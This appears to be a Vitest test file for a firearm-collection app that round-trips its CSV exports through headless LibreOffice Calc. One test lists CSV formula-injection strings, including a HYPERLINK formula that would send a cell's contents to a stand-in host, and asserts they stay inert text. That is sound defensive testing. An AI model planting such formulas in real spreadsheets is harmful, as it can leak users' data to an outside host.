// CSV written by a real spreadsheet program imports, and the collection's CSV opens in one with the
// right cells. Needs LibreOffice (Debian libreoffice-calc-nogui); skipped without it, except where
// ELMVANE_NEED_CALC=1 says it must run (CI installs it), where its absence fails.
import { execFileSync, spawnSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { FirearmRow } from '../../../src/shared/records';
import { collectionCsv, parseCsv, rowsToFirearms } from '../../../src/ui/reports';
import { bookLines } from '../../../src/ui/reports/adBook';
import { adBookCsv } from '../../../src/ui/reports/adBookDoc';
import { firearmRow } from '../fixtures/firearms';

/**
 * Worked out while the file loads, because skipIf needs the answer when the tests are collected.
 * For a missing program spawnSync does not throw but returns a null status, which makes this
 * false.
 */
const soffice = spawnSync('soffice', ['--version'], { encoding: 'utf8' }).status === 0;
/**
 * Filled in by beforeAll, so paths under it can only be built inside tests or helpers they call.
 */
let dir = '';

beforeAll(() => {
  dir = fs.mkdtempSync(path.join(os.tmpdir(), 'elmvane-calc-'));
});
afterAll(() => fs.rmSync(dir, { recursive: true, force: true }));

/** Runs LibreOffice headless on one file with a profile of its own, so parallel runs never meet. */
function convert(input: string, to: string, infilter?: string): string {
  const args = [`-env:UserInstallation=file://${path.join(dir, 'profile')}`, '--headless', '--norestore'];
  // Needed only where the input's format must be spelled out, as for the column types of a CSV;
  // the .fods file goes in without it.
  if (infilter) args.push(`--infilter=${infilter}`);
  // The separate out folder matters when a CSV is converted to CSV: input and output share a name,
  // and the result would otherwise land on the input.
  args.push('--convert-to', to, '--outdir', path.join(dir, 'out'), input);
  // Throws on a non-zero exit or after two minutes, which fails the test; the piped output stays
  // out of the test log.
  execFileSync('soffice', args, { stdio: 'pipe', timeout: 120_000 });
  // The result takes the input's base name and the part of the target before the first colon:
  // collection.fods with "csv:Text - txt…" gives collection.csv.
  const name = `${path.basename(input, path.extname(input))}.${to.split(':')[0]}`;
  return fs.readFileSync(path.join(dir, 'out', name), 'utf8');
}

/**
 * The ampersand goes first; done later, it would turn a fresh &lt; into &amp;lt;.
 */
const esc = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/"/g, '&quot;');
/**
 * Numbers become typed float cells, text becomes string cells. Each line of a text gets its own
 * paragraph, so "Line one\nLine two" is one cell with a line break in it.
 */
const cell = (v: string | number) =>
  typeof v === 'number'
    ? `<table:table-cell office:value-type="float" office:value="${v}"><text:p>${v}</text:p></table:table-cell>`
    : `<table:table-cell office:value-type="string">${v
        .split('\n')
        .map((l) => `<text:p>${esc(l)}</text:p>`)
        .join('')}</table:table-cell>`;

/** A flat OpenDocument spreadsheet of the given rows. */
function sheet(rows: (string | number)[][]): string {
  return `<?xml version="1.0" encoding="UTF-8"?>
<office:document xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" office:version="1.2" office:mimetype="application/vnd.oasis.opendocument.spreadsheet">
<office:body><office:spreadsheet><table:table table:name="Guns">
${rows.map((r) => `<table:table-row>${r.map(cell).join('')}</table:table-row>`).join('\n')}
</table:table></office:spreadsheet></office:body></office:document>`;
}

it.runIf(!soffice && process.env.ELMVANE_NEED_CALC === '1')('finds LibreOffice Calc where it must run', () => {
  expect.fail('soffice is not on the PATH: install libreoffice-calc-nogui');
});

describe.skipIf(!soffice)('with LibreOffice Calc', () => {
  it('imports a CSV that Calc wrote from a sheet', () => {
    const file = path.join(dir, 'collection.fods');
    // The rows mix what an import meets: quotes and a comma in one cell, a line break, letters
    // beyond ASCII, a price as text and one as a number, and a row without a maker.
    fs.writeFileSync(
      file,
      sheet([
        ['Make', 'Model', 'Serial #', 'Cal', 'Value', 'Status', 'Notes', 'Rounds Fired'],
        ['Smith & Wesson', 'Model 29, "Dirty Harry"', 'S-1', '.44 Mag', '$1,234.50', 'Sold', 'Line one\nLine two', 250],
        ['Škoda', 'Zbrojovka Brno', '', '8×57', 800, 'wish', '', 0],
        ['', 'No maker', '', '', '', '', '', ''],
      ]),
    );
    // UTF-8, comma, double quote
    const text = convert(file, 'csv:Text - txt - csv (StarCalc):44,34,76,1');
    const { items, skipped, columns } = rowsToFirearms(parseCsv(text));
    // "Rounds Fired" is missing here: its heading matches no field, so the 250 is not imported.
    expect(columns.map((c) => c.field)).toEqual([
      'manufacturer',
      'model',
      'serial_number',
      'caliber',
      'estimated_value',
      'acquired_status',
      'notes',
    ]);
    // The row with the empty Make is counted as skipped and not reported as an item.
    expect(skipped).toBe(1);
    // Prices arrive in cents, "$1,234.50" as 123450 and 800 as 80000. "Sold" becomes disposed and
    // "wish" becomes wishlist. The second item has no serial_number or notes, since empty cells
    // leave the field out.
    expect(items).toEqual([
      {
        manufacturer: 'Smith & Wesson',
        model: 'Model 29, "Dirty Harry"',
        serial_number: 'S-1',
        caliber: '.44 Mag',
        estimated_value: 123450,
        acquired_status: 'disposed',
        notes: 'Line one\nLine two',
      },
      { manufacturer: 'Škoda', model: 'Zbrojovka Brno', caliber: '8×57', estimated_value: 80000, acquired_status: 'wishlist' },
    ]);
  });

  it('opens the collection’s CSV with every cell as written', () => {
    const base: FirearmRow = firearmRow({ estimated_value: 150, round_count: 1200, created_at: '', updated_at: '' });
    // The cells hold what CSV tends to break: commas, doubled quotes, a line break, an inch mark,
    // a date and scripts beyond Latin.
    const firearms: FirearmRow[] = [
      { ...base, manufacturer: 'Smith, Wesson & Co', model: 'the "good" one', notes: 'line 1\nline 2', tags: 'carry, range' },
      {
        ...base,
        manufacturer: 'Ærø Våbenfabrik',
        model: '東京 1',
        barrel_length: '16"',
        zero_checked_date: '2024-02-03',
        estimated_value: 123456,
      },
    ];
    const exported = collectionCsv(firearms);
    const file = path.join(dir, 'elmvane-collection.csv');
    fs.writeFileSync(file, exported);
    // read as UTF-8, comma-separated, every one of the 17 columns as text, and write it out again
    const textColumns = Array.from({ length: 17 }, (_, i) => `${i + 1}/2`).join('/');
    // As text, a cell such as 2024-02-03 passes through unchanged; left to detection, Calc could
    // read it as a date and write it in another form. The list reads 1/2/2/2/3/2 and so on up to
    // 17/2.
    const again = convert(file, 'csv:Text - txt - csv (StarCalc):44,34,76,1', `CSV:44,34,76,1,${textColumns}`);
    // Parsed cells are compared instead of the raw text, because the two writers may quote
    // differently.
    expect(parseCsv(again)).toEqual(parseCsv(exported));
    // Row 0 is the heading, so row 1 is the first firearm.
    expect(parseCsv(again)[1].slice(0, 2)).toEqual(['Smith, Wesson & Co', 'the "good" one']);
  });

  it('runs none of the collection’s cells as formulas when Calc opens the CSV as it is', () => {
    const hostile = ['=1+1', '=HYPERLINK("http://x.example/?"&A2,"go")', '+1+2', '-2+3', '@SUM(1;2)'];
    const base: FirearmRow = firearmRow({ created_at: '', updated_at: '' });
    const file = path.join(dir, 'hostile-collection.csv');
    fs.writeFileSync(file, collectionCsv(hostile.map((notes) => ({ ...base, notes }))));
    // Calc's own defaults for a CSV, which evaluate formulas
    const doc = convert(file, 'fods');
    expect(doc).not.toContain('table:formula=');
    const texts = [...doc.matchAll(/<text:p>([^<]*)<\/text:p>/g)].map((m) =>
      m[1]
        .replace(/&apos;/g, "'")
        .replace(/&quot;/g, '"')
        .replace(/&amp;/g, '&'),
    );
    for (const h of hostile) expect(texts).toContain(`'${h}`);
  });

  it('opens the A&D Book’s CSV with every entry’s cells as written', () => {
    const book = bookLines({
      firearms: [
        {
          id: 1,
          manufacturer: 'Smith, Wesson & Co',
          model: 'Model 29 "Classic"',
          serial_number: '=S1',
          type: 'Revolver',
          caliber: '.44 Mag',
          acquired_status: 'disposed',
          storage_location: null,
        },
        {
          id: 2,
          manufacturer: 'Ærø',
          model: '東京 1',
          serial_number: null,
          type: null,
          caliber: null,
          acquired_status: 'owned',
          storage_location: null,
        },
      ],
      acquisitions: [
        { id: 1, firearm_id: 1, acquired_date: '2020-05-06', source_type: 'Dealer', source_name: 'Bob, Guns', source_ffl: '1-23' },
      ],
      dispositions: [
        {
          id: 1,
          firearm_id: 1,
          disposed_date: '2024-01-02',
          disposition_type: 'Sale',
          buyer_name: 'Jo',
          buyer_contact: '1 Elm St\nSpringfield',
          buyer_ffl: null,
        },
      ],
    });
    const exported = adBookCsv(book);
    const file = path.join(dir, 'elmvane-ad-book.csv');
    fs.writeFileSync(file, exported);
    const textColumns = Array.from({ length: 11 }, (_, i) => `${i + 1}/2`).join('/');
    // (the reader takes back the apostrophe that keeps a spreadsheet from running the serial)
    const again = parseCsv(convert(file, 'csv:Text - txt - csv (StarCalc):44,34,76,1', `CSV:44,34,76,1,${textColumns}`));
    expect(again).toEqual(parseCsv(exported));
    expect(again[1].slice(0, 6)).toEqual(['1', '2020-05-06', 'Bob, Guns · FFL 1-23', 'Smith, Wesson & Co', 'Model 29 "Classic"', '=S1']);
    expect(again[2][10]).toBe('serial source date');
  });
});
